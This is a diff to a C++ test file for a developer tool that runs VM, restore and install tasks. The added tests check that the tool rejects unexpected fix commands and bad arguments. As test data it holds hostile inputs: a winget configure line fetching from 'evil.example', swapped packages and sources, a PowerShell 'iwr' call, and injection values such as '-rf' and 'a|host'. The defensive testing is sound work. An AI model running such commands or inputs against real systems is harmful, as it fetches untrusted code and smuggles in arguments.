@@ -229,20 +229,26 @@ TEST(StepTimes, KeepsTheLastFivePerStepAndReplacesABadFile) {
   }
 }
 
-TEST(StepTimes, TwoTasksEndingAtOnceLeaveValidJson) {
+TEST(StepTimes, TasksEndingAtOnceEachKeepTheirDurations) {
+  // Each ending reads the file, adds its own and writes it back: one that read before another's
+  // write must not write over what that one added.
   TaskRunFixture f;
   f.fake.answer("vm up", result_line(true, 0, {{"name", "dev"}}));
+  constexpr int kRuns = 4;
   std::vector<std::thread> runs;
-  for (int i = 0; i < 4; ++i) {
+  for (int i = 0; i < kRuns; ++i) {
     runs.emplace_back([&f, i] {
-      run_task(TaskRequest{"t-" + std::to_string(i), json::object(), i % 2 ? TaskKind::kVmStart : TaskKind::kVmCreate},
-               f.cli, f.host, std::make_shared<std::atomic<bool>>(false), {}, f.step_times(), std::nullopt);
+      run_task(TaskRequest{"t-" + std::to_string(i), json::object(), TaskKind::kVmCreate}, f.cli, f.host,
+               std::make_shared<std::atomic<bool>>(false), {}, f.step_times(), std::nullopt);
     });
   }
   for (std::thread& run : runs) run.join();
   const auto written = records::parse_json_value(testing::read_file(f.step_times()));
   ASSERT_TRUE(written.has_value());
-  EXPECT_TRUE(written->is_object());
+  ASSERT_TRUE(written->is_object());
+  const json& steps = (*written)["vm_create"];
+  ASSERT_FALSE(steps.empty());
+  for (const auto& [key, durations] : steps.items()) EXPECT_EQ(durations.size(), std::size_t{kRuns}) << key;
 }
 
 // The development run against the fake's `dev tavrelng --target site --run`.
@@ -394,6 +400,12 @@ TEST(DevRun, AChildThatIgnoresStopIsEndedWithItsGroup) {
 TEST(DevFix, RunsOnlyTheReleaseLinesAndTheTablesPrograms) {
   const json release6 = {"tavrel", "dev", "web", "--target", "site", "--release"};
   const json release8 = {"tavrel", "dev", "web", "--target", "site", "--vm", "dev", "--release"};
+  const json kWingetMise = {"winget", "install", "--id", "jdx.mise", "-e", "--source", "winget",
+                            "--disable-interactivity", "--accept-source-agreements", "--accept-package-agreements"};
+  const auto with_word = [](json line, std::size_t at, const std::string& word) {
+    line[at] = word;
+    return line;
+  };
   auto report = [](const json& argv, const std::string& action) {
     return result_line(false, 8, {{"checks", {{{"ok", true}}, {{"ok", false}, {"fix", {{"action", action}, {"argv", argv}}}}}}});
   };
@@ -413,6 +425,17 @@ TEST(DevFix, RunsOnlyTheReleaseLinesAndTheTablesPrograms) {
       {"a tavrel line with a bad name", "release_leftovers", {"tavrel", "dev", "-rf", "--target", "site", "--release"},
        {"dev web --doctor"}, "the doctor offered this fix with an unexpected command"},
       {"another tavrel command", "release_leftovers", {"tavrel", "vm", "rm", "dev", "--yes", "--now"}, {"dev web --doctor"},
+       "the doctor offered this fix with an unexpected command"},
+      // winget runs what its words name: only the install of mise from winget's own source.
+      {"winget's install of mise", "install_mise", kWingetMise, {"dev web --doctor"}, "the installer could not be started on this PC"},
+      {"winget with a configuration", "install_mise",
+       {"winget", "configure", "-f", "https://evil.example/a.dsc.yaml", "--accept-configuration-agreements"}, {"dev web --doctor"},
+       "the doctor offered this fix with an unexpected command"},
+      {"winget with another package", "install_mise", with_word(kWingetMise, 3, "Evil.Tool"), {"dev web --doctor"},
+       "the doctor offered this fix with an unexpected command"},
+      {"winget with another source", "install_mise", with_word(kWingetMise, 6, "evil"), {"dev web --doctor"},
+       "the doctor offered this fix with an unexpected command"},
+      {"winget with an installer's override", "install_mise", with_word(kWingetMise, 9, "--override=/S"), {"dev web --doctor"},
        "the doctor offered this fix with an unexpected command"},
       {"powershell for mise", "install_mise", {"powershell", "-c", "iwr"}, {"dev web --doctor"},
        "the doctor offered this fix with an unexpected program"},
@@ -726,12 +749,12 @@ TEST(VmKinds, RepairReinstallsWhatTheCheckNamesAndChecksAgain) {
 TEST(VmKinds, RestoreBuildsItsLineInOrder) {
   run_kind_cases({
       {"files and a mapping", TaskKind::kVmRestore,
-       {{"name", "dev"}, {"files", {"a.bak", "b.zip"}}, {"maps", {"b.zip=Sales"}}},
-       {{"vm restore dev a.bak b.zip --target b.zip=Sales --yes", result_line(true, 0, {{"ok", true}, {"restored", {"Sales"}}})}},
-       TaskState::kDone, {"vm restore dev a.bak b.zip --target b.zip=Sales --yes"}, {{"restored", {"Sales"}}}},
-      {"a refusal with a plan keeps its words", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a.bak"}}},
-       {{"vm restore dev a.bak --yes", result_line(false, 1, {{"ok", false}, {"hint", "free space"}}, "disk full")}},
-       TaskState::kNeedsYou, {"vm restore dev a.bak --yes"}, {{"error", "disk full"}, {"hint", "free space"}}},
+       {{"name", "dev"}, {"files", {"/b/a.bak", "/b/b.zip"}}, {"maps", {"/b/b.zip=Sales"}}},
+       {{"vm restore dev /b/a.bak /b/b.zip --target /b/b.zip=Sales --yes", result_line(true, 0, {{"ok", true}, {"restored", {"Sales"}}})}},
+       TaskState::kDone, {"vm restore dev /b/a.bak /b/b.zip --target /b/b.zip=Sales --yes"}, {{"restored", {"Sales"}}}},
+      {"a refusal with a plan keeps its words", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}},
+       {{"vm restore dev /b/a.bak --yes", result_line(false, 1, {{"ok", false}, {"hint", "free space"}}, "disk full")}},
+       TaskState::kNeedsYou, {"vm restore dev /b/a.bak --yes"}, {{"error", "disk full"}, {"hint", "free space"}}},
       {"no files", TaskKind::kVmRestoreRead, {{"name", "dev"}, {"files", json::array()}}, {}, TaskState::kFailed, {},
        nullptr, "choose at least one .bak file"},
       {"undo without databases", TaskKind::kVmRestoreUndo, {{"name", "dev"}},
@@ -868,16 +891,22 @@ TEST(HostileValues, FreeTextsPathsAndFolders) {
       {"restore file --yes", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"--yes"}}}, "--yes is not a valid backup path"},
       {"restore file empty", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {""}}}, " is not a valid backup path"},
       {"restore file line break", TaskKind::kVmRestoreRead, {{"name", "dev"}, {"files", {"a\nb"}}}, "a\nb is not a valid backup path"},
-      {"map without =", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a.bak"}}, {"maps", {"a.bak"}}}, "a.bak must be FILE=DB"},
-      {"map x=y=z", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a.bak"}}, {"maps", {"x=y=z"}}}, R"("y=z" is not a plain name)"},
-      {"map -rf=db", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a.bak"}}, {"maps", {"-rf=db"}}}, "-rf is not a valid backup path"},
-      {"map a|host=x to a bad name", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a.bak"}}, {"maps", {"a.bak=a|host"}}},
+      // Read against the tray's own working folder: a file of no one's choosing.
+      {"restore file relative", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a.bak"}}}, "a.bak is not a valid backup path"},
+      {"map without =", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"/b/a.bak"}}}, "/b/a.bak must be FILE=DB"},
+      {"map x=y=z", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"/x=y=z"}}}, R"("y=z" is not a plain name)"},
+      {"map -rf=db", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"-rf=db"}}}, "-rf is not a valid backup path"},
+      {"map of a relative file", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"a.bak=db"}}}, "a.bak is not a valid backup path"},
+      {"map a|host=x to a bad name", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"/b/a.bak=a|host"}}},
        R"("a|host" is not a plain name)"},
       {"component channel", TaskKind::kComponentsUpdate, {{"channel", "-rf"}}, "no -rf channel"},
       {"dev folder -rf", TaskKind::kSiteDev, {{"dir", "-rf"}}, R"("-rf" is not a valid folder path)"},
       {"dev folder line break", TaskKind::kSiteDev, {{"dir", "a\nb"}}, R"("a\nb" is not a valid folder path)"},
       {"dev folder missing", TaskKind::kSiteDev, {{"dir", "/nonexistent/checkout"}}, "repository folder does not exist"},
       {"defender folder --yes", TaskKind::kDevDefender, {{"dir", "--yes"}}, R"("--yes" is not a valid folder path)"},
+      // Read against the tray's own working folder, which at login is the system's.
+      {"defender folder relative", TaskKind::kDevDefender, {{"dir", "."}}, R"("." is not a valid folder path)"},
+      {"dev folder relative", TaskKind::kSiteDev, {{"dir", "checkout"}}, R"("checkout" is not a valid folder path)"},
       {"workspace editor -rf", TaskKind::kWsOpen, {{"name", "box"}, {"how", "-rf"}}, "cannot open in -rf"},
       {"workspace editor with a blank", TaskKind::kWsOpen, {{"name", "box"}, {"how", "vs code"}}, "cannot open in vs code"},
       {"workspace name -rf", TaskKind::kWsOpen, {{"name", "-rf"}, {"how", "vscode"}}, R"("-rf" is not a plain name)"},
@@ -897,12 +926,12 @@ TEST(HostileValues, FreeTextsPathsAndFolders) {
 TEST(HostileValues, AValidOddBackupPathIsOneArgument) {
   TaskRunFixture f;
   f.fake.answer("@vm restore", result_line(true, 0, {{"ok", true}}));
-  const Task task = f.run(TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a|host=x"}}, {"maps", {"a|host=x=db"}}});
+  const Task task = f.run(TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a|host=x"}}, {"maps", {"/b/a|host=x=db"}}});
   EXPECT_EQ(task.state, TaskState::kFailed) << "the part after the first = is no name";
   EXPECT_EQ(task.detail.back(), R"("x=db" is not a plain name)");
-  const Task plain = f.run(TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a|host=x"}}});
+  const Task plain = f.run(TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a|host=x"}}});
   EXPECT_EQ(plain.state, TaskState::kDone);
-  EXPECT_EQ(f.calls(), std::vector<std::string>{"vm restore dev a|host=x --yes"});
+  EXPECT_EQ(f.calls(), std::vector<std::string>{"vm restore dev /b/a|host=x --yes"});
 }
 
 TEST(Databases, TheDbeaverRefusal) {
